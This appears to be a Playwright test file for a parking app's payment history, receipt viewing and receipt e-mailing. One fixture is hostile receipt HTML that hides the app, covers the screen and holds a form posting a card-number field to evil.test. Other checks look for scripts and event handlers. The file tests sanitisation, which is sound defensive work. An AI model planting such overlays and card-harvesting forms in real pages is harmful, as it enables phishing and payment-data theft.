import { expect, test } from './helpers/fixtures';
import { expectAccessible } from './helpers/axe';
import { openFromProfile, openMenu, toast } from './helpers/account';
import { ANNA, requestsTo, startApp, START_UP, startSignedIn, screenshot } from './helpers/start-up';
import type { Page } from '@playwright/test';
import type { Sandbox } from './helpers/sandbox';

const HISTORY = '/api/v1/billing/payment_history/';
const RECEIPT = '/api/v1/billing/payment/7003/receipt/';
const SEND = '/api/v1/billing/payment/7003/receipt/send/';

async function openHistory(page: Page, sandbox: Sandbox, lang: 'is' | 'en' = 'en'): Promise<void> {
  await startApp(page, { token: await sandbox.signInToken(ANNA), lang });
  await expect(page).toHaveURL(/\/map$/, START_UP);
  await openMenu(page);
  await openFromProfile(page, 'menu-history', 'app-parking-history');
}

function sheetButton(page: Page, text: string) {
  return page.locator('ion-action-sheet button', { hasText: text });
}

test.describe('the payment history', () => {
  test('lists the payments with their tags, and shows a receipt with its layout and without its scripts', async ({
    page,
    sandbox,
  }) => {
    await openHistory(page, sandbox);
    const items = page.getByTestId('history-item');
    await expect(items).toHaveCount(3);
    await expect(items.first()).toContainText('Hafnartorg');
    await expect(items.first()).toContainText('Paid');
    await expect(items.first()).toContainText('1240 ISK');
    await screenshot(page, 'history-en');
    await expectAccessible(page);

    await items.first().click();
    await expect(page.locator('ion-action-sheet')).toContainText('Payment Receipt');
    await expectAccessible(page);
    await sheetButton(page, 'View Receipt').click();
    const receipt = page.getByTestId('receipt-content');
    await expect(receipt.locator('table')).toBeVisible();
    await expect(receipt.getByTestId('receipt-total')).toHaveText('1240 kr.');
    await expect(receipt.locator('h2')).toHaveAttribute('style', /color/);
    await expect(receipt.locator('script, iframe, [onerror], [onclick]')).toHaveCount(0);
    await expect(receipt.locator('#receipt-link')).not.toHaveAttribute('href', /javascript/);
    await receipt.locator('#receipt-link').click();
    expect(await page.evaluate(() => 'receiptScriptRan' in window || '__receiptScriptRan' in window)).toBe(false);
    const [asked] = await requestsTo(sandbox, RECEIPT);
    expect(asked.query).toMatchObject({ lang: 'en' });
    await screenshot(page, 'receipt-en');
    await expectAccessible(page);
    await page.getByTestId('receipt-back').click();
    await expect(receipt).toHaveCount(0);
  });

  const sendCases = [
    {
      lang: 'en' as const,
      send: 'Send Receipt',
      invalid: 'Please enter a valid email',
      close: 'Close',
      sent: ['Receipt sent', 'Message has been sent to anna@vegla.test.'],
    },
    {
      lang: 'is' as const,
      send: 'Senda kvittun',
      invalid: 'Vinsamlegast stimplaðu inn gilt netfang',
      close: 'Loka',
      sent: ['Kvittun send', 'Kvittun hefur verið send á anna@vegla.test.'],
    },
  ];
  for (const t of sendCases) {
    const title = `e-mails a receipt to a typed address, refusing one without an at sign (${t.lang})`;
    test(title, async ({ page, sandbox }) => {
      await openHistory(page, sandbox, t.lang);
      await page.getByTestId('history-item').first().click();
      await sheetButton(page, t.send).click();
      const dialog = page.locator('ion-alert');
      await dialog.locator('input[type="email"]').fill('anna.vegla.test');
      await dialog.locator('button', { hasText: new RegExp(t.send, 'i') }).click();
      await expect(page.locator('app-error-modal')).toContainText(t.invalid);
      await page.locator('app-error-modal ion-button', { hasText: t.close }).click();
      expect(await sandbox.requests(SEND)).toEqual([]);
      await dialog.locator('input[type="email"]').fill('anna@vegla.test');
      await dialog.locator('input[type="text"]').fill('Fyrir bókhaldið');
      await dialog.locator('button', { hasText: new RegExp(t.send, 'i') }).click();
      for (const text of t.sent) await expect(page.locator('ion-alert')).toContainText(text);
      const [sent] = await requestsTo(sandbox, SEND);
      expect(sent.body).toMatchObject({ lang: t.lang, email: 'anna@vegla.test', message: 'Fyrir bókhaldið' });
    });
  }

  test('says when the history could not be fetched, ends its placeholders and lists it on a second try', async ({
    page,
    sandbox,
  }) => {
    await page.clock.install({ time: new Date('2027-01-04T12:00:00Z') });
    await sandbox.script({
      method: 'GET',
      path: HISTORY,
      status: 500,
      raw: '<html><body>Internal Server Error</body></html>',
    });
    await openHistory(page, sandbox);
    await expect(toast(page)).toContainText(
      'The payment history could not be fetched: The server could not handle the request.',
    );
    const failed = page.getByTestId('history-failed');
    await expect(failed).toContainText(
      'The payment history could not be fetched: The server could not handle the request.',
    );
    await expect(page.getByTestId('history-placeholder')).toHaveCount(0);
    await expect(page.getByText(/Error Code|Http failure|127\.0\.0\.1/)).toHaveCount(0);
    await expectAccessible(page);

    await page.getByTestId('history-failed-retry').click();
    await expect(page.getByTestId('history-item')).toHaveCount(3);
    await expect(failed).toHaveCount(0);
  });

  test('says when a receipt could not be fetched', async ({ page, sandbox }) => {
    await sandbox.script({ method: 'GET', path: RECEIPT, body: { error: 'Receipt not ready' } });
    await openHistory(page, sandbox);
    await page.getByTestId('history-item').first().click();
    await sheetButton(page, 'View Receipt').click();
    await expect(toast(page)).toContainText('The receipt could not be fetched: Receipt not ready');
  });

  test("a receipt's style sheet, cover and form are not drawn; the app keeps its look", async ({ page, sandbox }) => {
    const hostile = [
      '<style>ion-content, ion-header, app-page-bar { display: none !important } body { background: red }</style>',
      '<div class="receipt" style="color: #222">',
      '<h2 style="color: #1f3f8f">Receipt #7003</h2>',
      '<p data-testid="receipt-total" style="font-weight: bold; text-align: right">1240 kr.</p>',
      '<div data-testid="receipt-cover" style="position: fixed; inset: 0; z-index: 99999; background: white">',
      'Scan</div>',
      '<form action="https://evil.test/collect" method="post"><input name="pan"><button>Pay</button></form>',
      '</div>',
    ].join('');
    await sandbox.script({ method: 'GET', path: RECEIPT, body: { receipt_content: hostile } });
    await openHistory(page, sandbox);
    await page.getByTestId('history-item').first().click();
    await sheetButton(page, 'View Receipt').click();

    const receipt = page.getByTestId('receipt-content');
    await expect(receipt.getByTestId('receipt-total')).toBeVisible();
    await expect(receipt.locator('h2')).toHaveAttribute('style', /color/);
    await expect(page.getByTestId('receipt-back')).toBeVisible();
    await expect(receipt.locator('style, form, input, button')).toHaveCount(0);
    const sheets = await page.locator('style').evaluateAll((all) => all.map((s) => s.textContent ?? ''));
    expect(sheets.filter((rules) => rules.includes('background: red'))).toEqual([]);
    const cover = receipt.getByTestId('receipt-cover');
    await expect(cover).toHaveCSS('position', 'static');
    await expect(cover).not.toHaveAttribute('style', /z-index|inset/);
    await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
    await expectAccessible(page);
    await page.getByTestId('receipt-back').click();
    await expect(receipt).toHaveCount(0);
    await expect(page.getByTestId('history-item').first()).toBeVisible();
  });

  test.describe('items of kinds the app does not list, or with keys that are not numbers', () => {
    const item = (type: string, id: string | number, title: string) => ({
      id,
      type,
      title,
      tags: [],
      amount: 2500,
      subheading: '01.12.2026',
      company_payment: false,
    });
    const ITEMS = [
      item('camping_payment', 7010, 'Tjaldsvæði Skaftafelli'),
      item('subscription', 7011, 'Áskrift'),
      item('payment', 'A-7012', 'Harpa'),
    ];

    for (const [index, { type, id, title }] of ITEMS.entries()) {
      test(`${title} (${type} ${id}) opens the receipt choices and shows its receipt`, async ({ page, sandbox }) => {
        const path = `/api/v1/billing/${type}/${id}/receipt/`;
        await sandbox.script([
          { method: 'GET', path: HISTORY, body: { items: ITEMS } },
          { method: 'GET', path, body: { receipt_content: `<p data-testid="receipt-title">${title}</p>` } },
        ]);
        await openHistory(page, sandbox);
        await page.getByTestId('history-item').nth(index).click();
        await expect(page.locator('ion-action-sheet')).toContainText('Payment Receipt');
        await sheetButton(page, 'View Receipt').click();
        await expect(page.getByTestId('receipt-title')).toHaveText(title);
        const [asked] = await requestsTo(sandbox, path);
        expect(asked.query).toMatchObject({ lang: 'en' });
      });
    }
  });

  test('a tapped payment notice opens the receipt choices on the history page', async ({ page, sandbox }) => {
    await startSignedIn(page, sandbox);
    await page.evaluate(() =>
      window.veglaTest?.push.receive({
        data: {
          type: 'melrakSuccess',
          payment_id: '7001',
          notification_title: 'Greitt',
          notification_body: 'Greiðsla móttekin',
        },
      }),
    );
    await page.getByTestId('in-app-notice').click();
    await expect(page).toHaveURL(/\/parking-history$/);
    await expect(page.locator('ion-action-sheet')).toContainText('Payment Receipt');
  });

  test('speaks Icelandic', async ({ page, sandbox }) => {
    await openHistory(page, sandbox, 'is');
    await expect(page.getByTestId('history-item').first()).toContainText('1240 KR');
    await screenshot(page, 'history-is');
    await expectAccessible(page);
  });
});
